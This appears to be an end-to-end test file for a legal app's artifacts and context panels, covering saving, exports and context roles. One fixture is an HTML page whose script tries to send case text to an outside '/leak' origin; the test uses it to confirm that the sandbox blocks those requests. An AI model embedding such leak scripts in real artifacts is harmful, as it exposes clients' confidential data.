// The artifacts and context panels in real Chromium against the real backend and the scripted CLI:
// an answer's work product in the strip, its views and its saving; an HTML artifact whose script
// runs and whose requests reach nothing; roles given in the context panel that reach the prompt.
import { existsSync, mkdirSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { execFileSync } from 'node:child_process';
import { createServer, type Server } from 'node:http';
import ExcelJS from 'exceljs';
import mammoth from 'mammoth';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { expectAccessible } from '../support/axe.ts';
import { answerSteps } from '../fixtures/fakeClaude.ts';
import { nameDate } from '../../src/shared/workProductName.ts';
import type { MatterEvent } from '../../src/shared/matter.ts';
import { openMatterInPage, startSignedInPageApp, type PageApp, type SignedInPageApp } from '../support/pageApp.ts';
import { pageCall } from '../support/pageCall.ts';
import { screenshot } from '../support/screenshots.ts';
import { ScriptedZenity } from '../support/scriptedZenity.ts';

const WORK_PRODUCT = 'Quorvia Work Product';

/** An artifact page that marks its own document, then tries to send case text to another site. */
const htmlPage = (leak: string) => `<!doctype html><html><head><style>h1 { color: #1d4ed8; font-family: sans-serif; }</style></head>
<body><h1>Damages summary</h1><p id="status">waiting</p><script>
document.getElementById('status').textContent = 'script ran';
const mark = (name, outcome) => { document.body.dataset[name] = outcome; };
fetch('${leak}/fetch?text=case').then(() => mark('fetch', 'reached'), () => mark('fetch', 'failed'));
const image = new Image(); image.onload = () => mark('image', 'reached'); image.onerror = () => mark('image', 'failed');
image.src = '${leak}/image?text=case'; document.body.append(image);
</script></body></html>`;

const CODE = 'def damages(principal, rate, years):\n    return round(principal * (1 + rate) ** years, 2)';
const TABLE = '| Party | Role | Counsel |\n|---|---|---|\n| Lee | **Plaintiff** | [Ortiz LLP](https://ortiz.example) |\n| Acme Corp. | Defendant | `pro se` |';
const answerWith = (leak: string) => `Here is the page:\n\n\`\`\`html\n${htmlPage(leak)}\n\`\`\`\n\nThe formula:\n\n\`\`\`python\n${CODE}\n\`\`\`\n\nThe parties:\n\n${TABLE}\n`;

const FILES: Record<string, string> = {
  'Complaint 2024-03-04.txt': 'Plaintiff Lee alleges breach of the supply contract.',
  'Exhibit A Invoice.txt': 'Invoice 2231: 40 pallets, unpaid.',
  'Interview with Lee.txt': 'Lee says the pallets never arrived.',
  'Case notes.txt': 'Call opposing counsel on Friday.',
};

let world: SignedInPageApp;
let app: PageApp;
let matter: string;
let remote: Server;
let remoteOrigin: string;
const reachedRemote: string[] = [];
const zenity = new ScriptedZenity();

const field = (page: Page) => page.getByRole('textbox', { name: 'Message' });
const send = async (page: Page, text: string) => { await field(page).fill(text); await field(page).press('Enter'); };
const strip = (page: Page) => page.getByRole('toolbar', { name: 'Artifacts' }).getByRole('button');
const outcome = (page: Page) => page.getByTestId('artifact-outcome');
const contextPanel = (page: Page) => page.getByTestId('context-panel');
const rightTab = (page: Page, name: string) => page.getByTestId('right-pane').getByRole('tab', { name });
const customRole = (page: Page) => page.getByRole('textbox', { name: 'Custom role' });
const treeTick = (page: Page, name: string) => page.getByTestId('file-tree').getByRole('treeitem', { name, exact: true }).getByRole('checkbox');

beforeAll(async () => {
  remote = createServer((req, res) => { reachedRemote.push(req.url ?? ''); res.writeHead(200).end('remote'); });
  await new Promise<void>((r) => remote.listen(0, '127.0.0.2', r));
  remoteOrigin = `http://127.0.0.2:${(remote.address() as { port: number }).port}`;
  const dialogs = zenity.env();
  world = await startSignedInPageApp({ env: { PATH: dialogs.PATH, ZENITY_RECORD: dialogs.ZENITY_RECORD, ZENITY_SCRIPT: dialogs.ZENITY_SCRIPT } });
  ({ app } = world);
  await app.context.grantPermissions(['clipboard-read', 'clipboard-write']);
  matter = await openMatterInPage(app, 'Lee v. Acme', FILES);
}, 240_000);
afterAll(async () => {
  await Promise.all([world?.stop(), new Promise<void>((r) => (remote ? remote.close(() => r()) : r()))]);
});

describe('the artifacts panel', () => {
  it('says what to do before any answer has work product', async () => {
    const panel = app.page.getByTestId('artifacts-panel');
    await expect.poll(() => panel.locator('p').allTextContents()).toEqual(['No artifacts yet', "Claude's generated content will appear here"]);
  });

  it('lists an answer\'s page, code and table; the page\'s script runs and its requests reach nothing', async () => {
    const { page, claude } = app;
    claude.script({ steps: answerSteps(answerWith(`${remoteOrigin}/leak`)) });
    await send(page, 'Draft the damages page');
    await expect.poll(() => strip(page).allTextContents()).toEqual(['◇ HTML', '</> python', '⊞ Table']);
    // The last one cut is shown.
    expect(await strip(page).nth(2).getAttribute('aria-pressed')).toBe('true');
    const table = page.getByTestId('artifact-view').locator('table');
    await expect.poll(() => table.locator('th').allTextContents()).toEqual(['Party', 'Role', 'Counsel']);
    expect(await table.locator('tbody tr').evaluateAll((rows) => rows.map((r) => [...r.children].map((c) => c.textContent)))).toEqual([
      ['Lee', 'Plaintiff', 'Ortiz LLP'], ['Acme Corp.', 'Defendant', 'pro se'],
    ]);
    expect(await table.locator('strong').textContent()).toBe('Plaintiff');
    expect(await table.locator('a').getAttribute('href')).toBe('https://ortiz.example/');
    expect(await table.locator('code').textContent()).toBe('pro se');
    await expectAccessible(page, 'the artifacts panel showing a table');
    await screenshot(page, 'artifacts-table-light');

    await strip(page).nth(1).click();
    const code = page.getByTestId('artifact-view');
    await expect.poll(() => code.locator('.artifact-code__head').textContent()).toBe('python');
    expect(await code.locator('pre').textContent()).toBe(CODE);

    await strip(page).nth(0).click();
    const frameElement = page.locator('iframe[title="HTML"]');
    await frameElement.waitFor();
    expect(await frameElement.getAttribute('sandbox')).toBe('allow-scripts');
    const framed = page.frameLocator('iframe[title="HTML"]');
    await expect.poll(() => framed.locator('#status').textContent()).toBe('script ran');
    await expect.poll(() => framed.locator('body').evaluate((b) => [b.dataset.fetch, b.dataset.image])).toEqual(['failed', 'failed']);
    expect(reachedRemote).toEqual([]);
    await expectAccessible(page, 'the artifacts panel showing a page');
    await screenshot(page, 'artifacts-html-light');
    await page.getByTitle('Switch to dark mode').click();
    await screenshot(page, 'artifacts-html-dark');
    await strip(page).nth(2).click();
    await screenshot(page, 'artifacts-table-dark');
    await page.getByTitle('Switch to light mode').click();
    await strip(page).nth(0).click();
  });

  it('copies the shown artifact as plain text', async () => {
    const { page } = app;
    await strip(page).nth(1).click();
    await page.getByTestId('artifacts-panel').getByRole('button', { name: 'Copy' }).click();
    await expect.poll(() => page.getByTitle('Copy to clipboard').textContent()).toContain('Copied');
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(CODE);
  });

  it('downloads under its work-product name with the extension of its language, and a cancelled dialog writes nothing', async () => {
    const { page, backend } = app;
    const folder = join(backend.appData, 'exports');
    mkdirSync(folder, { recursive: true });
    const target = join(folder, 'damages.py');
    await strip(page).nth(1).click();
    zenity.answer({ exit: 1 });
    await page.getByRole('button', { name: 'Download' }).click();
    await expect.poll(() => zenity.calls().length).toBe(1);
    await expect.poll(() => page.getByRole('button', { name: 'Download' }).isEnabled()).toBe(true);
    expect(await outcome(page).count()).toBe(0);
    expect(existsSync(target)).toBe(false);

    zenity.answer({ stdout: target });
    await page.getByRole('button', { name: 'Download' }).click();
    await expect.poll(() => outcome(page).textContent()).toBe(`Saved to ${target}`);
    expect(readFileSync(target, 'utf8')).toBe(CODE);
    // Named as in the work-product folder: dated, for its conversation, with the language's extension.
    for (const call of zenity.calls()) expect(call.join(' ')).toContain(`--filename=${nameDate(new Date())} Draft the damages page — python code.py`);
  });

  it('saves into the matter, saying where, and says why where it could not', async () => {
    const { page } = app;
    const workProduct = join(matter, WORK_PRODUCT);
    await strip(page).nth(0).click();
    // The turn's end already filed every artifact, each named for the conversation and for itself.
    const named = `${nameDate(new Date())} Draft the damages page — `;
    expect(readdirSync(workProduct).sort()).toEqual([`${named}HTML.html`, `${named}Party, Role, Counsel.md`, `${named}python code.py`]);
    // A file in the folder's place makes the next save fail.
    rmSync(workProduct, { recursive: true, force: true });
    writeFileSync(workProduct, 'not a folder');
    const save = page.getByRole('button', { name: 'Save to Project' });
    expect(await save.getAttribute('title')).toBe('Save to project artifacts folder');
    await save.click();
    await expect.poll(() => page.getByRole('alert').textContent()).toMatch(/^Could not save to the project: /);
    expect(await strip(page).allTextContents()).toEqual(['◇ HTML', '</> python', '⊞ Table']);
    await screenshot(page, 'artifacts-save-failed');

    rmSync(workProduct);
    await save.click();
    await expect.poll(() => outcome(page).textContent()).toBe(`Saved to ${WORK_PRODUCT}/${nameDate(new Date())} Draft the damages page — HTML.html`);
    const relative = (await outcome(page).textContent())!.slice('Saved to '.length);
    expect(readFileSync(join(matter, relative), 'utf8')).toBe(htmlPage(`${remoteOrigin}/leak`));
    // The journal names who saved it: the turn's end first, then this button.
    const saves = (await pageCall<MatterEvent[]>(page, 'ListMatterEvents', matter)).filter((e) => e.type === 'artifact_saved' && e.artifactPaths?.includes(relative));
    expect(saves.map((e) => e.userName)).toEqual(['Alice Archer', 'Alice Archer']);
  });

  it('saves a table as a workbook, CSV, Word document and PDF, each read back as what it is', async () => {
    const { page, backend } = app;
    const folder = join(backend.appData, 'table-exports');
    mkdirSync(folder, { recursive: true });
    await strip(page).nth(2).click();
    const saveAs = async (item: RegExp, target: string) => {
      zenity.answer({ stdout: target });
      await page.getByRole('button', { name: 'Save as' }).click();
      await page.getByRole('menuitem', { name: item }).click();
      await expect.poll(() => outcome(page).textContent(), { timeout: 60_000 }).toBe(`Saved to ${target}`);
    };
    await page.getByRole('button', { name: 'Save as' }).click();
    expect(await page.getByRole('menuitem').allTextContents()).toEqual(['Excel workbook (.xlsx)', 'CSV (.csv)', 'Word document (.docx)', 'PDF (.pdf)']);
    await screenshot(page, 'artifacts-save-as-menu');
    // The keyboard path: arrows move through the entries, Escape closes and gives the focus back.
    await page.keyboard.press('ArrowDown');
    expect(await page.evaluate(() => document.activeElement?.textContent)).toBe('CSV (.csv)');
    await page.keyboard.press('ArrowUp');
    await page.keyboard.press('ArrowUp');
    expect(await page.evaluate(() => document.activeElement?.textContent)).toBe('PDF (.pdf)');
    await page.keyboard.press('Escape');
    expect(await page.getByRole('menu').count()).toBe(0);
    expect(await page.evaluate(() => document.activeElement?.textContent?.trim())).toBe('Save as');

    const xlsx = join(folder, 'parties.xlsx');
    await saveAs(/Excel/, xlsx);
    expect(zenity.calls().at(-1)!.join(' ')).toContain(`--filename=${nameDate(new Date())} Draft the damages page — Party, Role, Counsel.xlsx`);
    const book = new ExcelJS.Workbook();
    await book.xlsx.readFile(xlsx);
    expect(book.worksheets[0]!.getSheetValues().slice(1).map((r) => (r as unknown[]).slice(1))).toEqual([
      ['Party', 'Role', 'Counsel'], ['Lee', 'Plaintiff', 'Ortiz LLP'], ['Acme Corp.', 'Defendant', 'pro se'],
    ]);
    const csv = join(folder, 'parties.csv');
    await saveAs(/CSV/, csv);
    expect(readFileSync(csv, 'utf8')).toBe('\uFEFFParty,Role,Counsel\r\nLee,Plaintiff,Ortiz LLP\r\nAcme Corp.,Defendant,pro se\r\n');
    const docx = join(folder, 'parties.docx');
    await saveAs(/Word/, docx);
    expect((await mammoth.convertToHtml({ path: docx })).value).toMatch(/<table><thead><tr><th><p><strong>Party<\/strong>/);
    const pdf = join(folder, 'parties.pdf');
    await saveAs(/PDF/, pdf);
    const text = execFileSync('pdftotext', ['-layout', pdf, '-'], { encoding: 'utf8' });
    for (const shown of ['PRIVILEGED & CONFIDENTIAL — ATTORNEY WORK PRODUCT', 'Party, Role, Counsel', 'Lee v. Acme', 'Plaintiff', 'Ortiz LLP (https://ortiz.example/)', 'Page 1 of 1']) {
      expect(text).toContain(shown);
    }
    expect(text).not.toMatch(/\||\*\*|`/);
  });

  it('draws a long table as one table: every row, one header, the columns of every part aligned', async () => {
    const { page, claude } = app;
    const row = (i: number) => `| ${i} | Exhibit ${i} with a longer description of what it shows | 2024-0${1 + (i % 9)}-1${i % 10} |`;
    const rows = 450;
    claude.script({ steps: answerSteps(`The exhibits:\n\n| # | Document | Date |\n|---|---|---|\n${Array.from({ length: rows }, (_, i) => row(i + 1)).join('\n')}\n`) });
    await send(page, 'List every exhibit');
    const view = page.getByTestId('artifact-view');
    await expect.poll(() => view.locator('td').count(), { timeout: 20_000 }).toBe(rows * 3);
    const visibleHeaders = await view.locator('th').evaluateAll((cells) => cells.filter((c) => c.getBoundingClientRect().height > 0).map((c) => c.textContent));
    expect(visibleHeaders).toEqual(['#', 'Document', 'Date']);
    // The last row of the first part and the first of the next: each column starts at the same place.
    const lefts = (cells: Element[]) => cells.map((c) => Math.round(c.getBoundingClientRect().left));
    const before = await view.locator('table').first().locator('tbody tr').last().locator('td').evaluateAll(lefts);
    const after = await view.locator('table').nth(1).locator('tbody tr').first().locator('td').evaluateAll(lefts);
    expect(after).toEqual(before);
    // What is in view is drawn, not skipped as out of view: the last row, at the end of the view.
    const last = view.locator('tbody tr').last().locator('td');
    await view.evaluate((box) => { box.scrollTop = box.scrollHeight; });
    await expect.poll(() => last.first().evaluate((cell) => cell.checkVisibility({ contentVisibilityAuto: true }))).toBe(true);
    expect(await last.allTextContents()).toEqual(row(rows).split('|').slice(1, -1).map((cell) => cell.trim()));
    await screenshot(page, 'artifacts-long-table');
  }, 60_000);
});

describe('the context panel', () => {
  const roleButton = (page: Page, name: string) => contextPanel(page).getByRole('button', { name: new RegExp(`^(Assign role to|Role .* of) ${name}$`) });
  const groupHeads = (page: Page) => contextPanel(page).locator('.ctx-group__head').allTextContents();

  it('says what to do with nothing in context', async () => {
    const { page } = app;
    await rightTab(page, 'CONTEXT').click();
    await expect.poll(() => contextPanel(page).locator('p').allTextContents()).toEqual([
      'No context files', 'Check files in the file tree to add them as context for your conversation.',
    ]);
  });

  it('lists ticked files plainly until one has a role, then by role in ticking order, from the mouse and the keyboard', async () => {
    const { page } = app;
    for (const name of Object.keys(FILES)) await treeTick(page, name).click();
    await expect.poll(() => contextPanel(page).locator('.context-panel__head span').textContent()).toBe('4 files in context');
    expect(await groupHeads(page)).toEqual([]);
    expect(await contextPanel(page).getByTestId('context-file').locator('.ctx-row__names').allInnerTexts()).toEqual([
      'Complaint 2024-03-04 (3/4/24)\nComplaint 2024-03-04.txt', 'Invoice\nExhibit A Invoice.txt',
      'Interview with Lee\nInterview with Lee.txt', 'Case notes\nCase notes.txt',
    ]);

    // The exhibit first, by keyboard: the menu takes the focus, arrows move, Enter chooses.
    await roleButton(page, 'Exhibit A Invoice.txt').focus();
    await page.keyboard.press('Enter');
    const menu = page.getByRole('menu', { name: 'Context role' });
    expect(await menu.getByRole('menuitemradio').allTextContents()).toEqual(['Pleading', 'Exhibit', 'Discovery', 'Correspondence', 'Financial', 'Medical', 'Production', 'Reference']);
    await expect.poll(() => page.evaluate(() => document.activeElement?.textContent)).toBe('Pleading');
    await page.keyboard.press('ArrowDown');
    await page.keyboard.press('Enter');
    await expect.poll(() => menu.count()).toBe(0);
    expect(await page.evaluate(() => document.activeElement?.getAttribute('aria-label'))).toBe('Role Exhibit of Exhibit A Invoice.txt');
    await expect.poll(() => groupHeads(page)).toEqual(['EXHIBIT (1)', 'Unlabeled (3)']);

    // Then the complaint by mouse, and a custom role typed into the menu's field.
    await roleButton(page, 'Complaint 2024-03-04.txt').click();
    await menu.getByRole('menuitemradio', { name: 'Pleading' }).click();
    await roleButton(page, 'Interview with Lee.txt').click();
    await customRole(page).fill('   ');
    await customRole(page).press('Enter');
    expect(await menu.count()).toBe(1);
    await customRole(page).fill('  Client interview ');
    await customRole(page).press('Enter');
    await expect.poll(() => groupHeads(page)).toEqual(['PLEADING (1)', 'EXHIBIT (1)', 'CLIENT INTERVIEW (1)', 'Unlabeled (1)']);
    expect(await roleButton(page, 'Interview with Lee.txt').textContent()).toBe('Client interview');
    await expectAccessible(page, 'the context panel with role groups');
    await screenshot(page, 'context-role-groups-light');
    await page.getByTitle('Switch to dark mode').click();
    await roleButton(page, 'Case notes.txt').click();
    await expectAccessible(page, 'the role menu');
    await screenshot(page, 'context-role-menu-dark');
    await page.getByTitle('Switch to light mode').click();

    // A press outside closes the menu; so does Esc, which gives the focus back.
    await contextPanel(page).locator('.context-panel__head span').click();
    await expect.poll(() => menu.count()).toBe(0);
    await roleButton(page, 'Case notes.txt').click();
    await page.keyboard.press('Escape');
    await expect.poll(() => menu.count()).toBe(0);
    expect(await page.evaluate(() => document.activeElement?.getAttribute('aria-label'))).toBe('Assign role to Case notes.txt');
  });

  it('collapses a group from its header and removes a file from its row', async () => {
    const { page } = app;
    const exhibit = contextPanel(page).getByRole('button', { name: 'EXHIBIT (1)' });
    await exhibit.click();
    expect(await exhibit.getAttribute('aria-expanded')).toBe('false');
    await expect.poll(() => contextPanel(page).getByTestId('context-file').count()).toBe(3);
    await exhibit.press('Enter');
    await expect.poll(() => contextPanel(page).getByTestId('context-file').count()).toBe(4);

    const notes = contextPanel(page).locator('[data-testid="context-file"]', { hasText: 'Case notes.txt' });
    await notes.hover();
    await notes.getByTitle('Remove from context').click();
    await expect.poll(() => groupHeads(page)).toEqual(['PLEADING (1)', 'EXHIBIT (1)', 'CLIENT INTERVIEW (1)']);
    expect(await contextPanel(page).locator('.context-panel__head span').textContent()).toBe('3 files in context');
  });

  it('sends the roles with the next turn: the prompt groups the files by them', async () => {
    const { page, claude } = app;
    claude.script({ steps: answerSteps('The invoice supports the claim.') });
    await send(page, 'Does the invoice support the complaint?');
    await expect.poll(() => page.locator('[data-role="assistant"]').last().textContent()).toContain('The invoice supports the claim.');
    const prompt = claude.last().stdin ?? '';
    expect(prompt).toContain('Context files (organized by role):');
    expect(prompt).toContain(`## Pleading\n\n--- File: Complaint 2024-03-04.txt ---\n${FILES['Complaint 2024-03-04.txt']}`);
    expect(prompt).toContain(`## Exhibit\n\n--- File: Exhibit A Invoice.txt ---\n${FILES['Exhibit A Invoice.txt']}`);
    expect(prompt).toContain(`## Client interview\n\n--- File: Interview with Lee.txt ---`);
    expect(prompt).not.toContain(FILES['Case notes.txt']);
  });

  it('keeps a custom role being typed while an answer streams in', async () => {
    const { page, claude } = app;
    const ev = (event: Record<string, unknown>) => ({ stdout: { type: 'stream_event', event } });
    claude.script({ steps: [
      ev({ type: 'message_start', message: { id: 'msg_1', model: 'claude-sonnet-4-5' } }),
      ev({ type: 'content_block_start', index: 0, content_block: { type: 'text', text: '' } }),
      { repeat: 2000, perSecond: 100, line: { type: 'stream_event', event: { type: 'content_block_delta', index: 0, delta: { type: 'text_delta', text: 'word ' } } } },
      { hang: true },
    ] });
    await send(page, 'Go through every exhibit');
    const answer = page.locator('[data-role="assistant"]').last();
    await expect.poll(() => answer.textContent()).toContain('word');
    await rightTab(page, 'CONTEXT').click();
    await roleButton(page, 'Complaint 2024-03-04.txt').click();
    const custom = customRole(page);
    await custom.click();
    const before = (await answer.textContent())!.length;
    await custom.pressSequentially('Expert report', { delay: 40 });
    expect(await custom.inputValue()).toBe('Expert report');
    await expect.poll(async () => (await answer.textContent())!.length).toBeGreaterThan(before);
    expect(await custom.evaluate((el) => el === document.activeElement)).toBe(true);
    await custom.press('Escape');
    expect(await roleButton(page, 'Complaint 2024-03-04.txt').textContent()).toBe('Pleading');
    await page.getByRole('button', { name: 'Stop' }).click();
    await expect.poll(() => answer.textContent()).toContain('Stopped');
  });

  it('"Clear all" unticks every file and keeps the one-time drops, which "clear" empties', async () => {
    const { page } = app;
    // A mention puts the file among the session's one-time drops.
    await field(page).pressSequentially('See @case');
    await page.getByRole('option', { name: /Case notes\.txt/ }).click();
    await rightTab(page, 'CONTEXT').click();
    await expect.poll(() => contextPanel(page).locator('.context-panel__head span').textContent()).toBe('4 files in context');
    const dropped = contextPanel(page).getByRole('region', { name: 'Dropped (one-time)' });
    expect(await dropped.locator('li').allTextContents()).toEqual(['Case notes.txt']);
    await screenshot(page, 'context-with-drops');

    await contextPanel(page).getByRole('button', { name: 'Clear all' }).click();
    await expect.poll(() => contextPanel(page).locator('.context-panel__head span').textContent()).toBe('1 file in context');
    expect(await contextPanel(page).getByTestId('context-file').count()).toBe(0);
    expect(await dropped.locator('li').allTextContents()).toEqual(['Case notes.txt']);

    await dropped.getByRole('button', { name: 'clear' }).click();
    await expect.poll(() => contextPanel(page).innerText()).toContain('No context files');
    await field(page).fill('');
  });
});
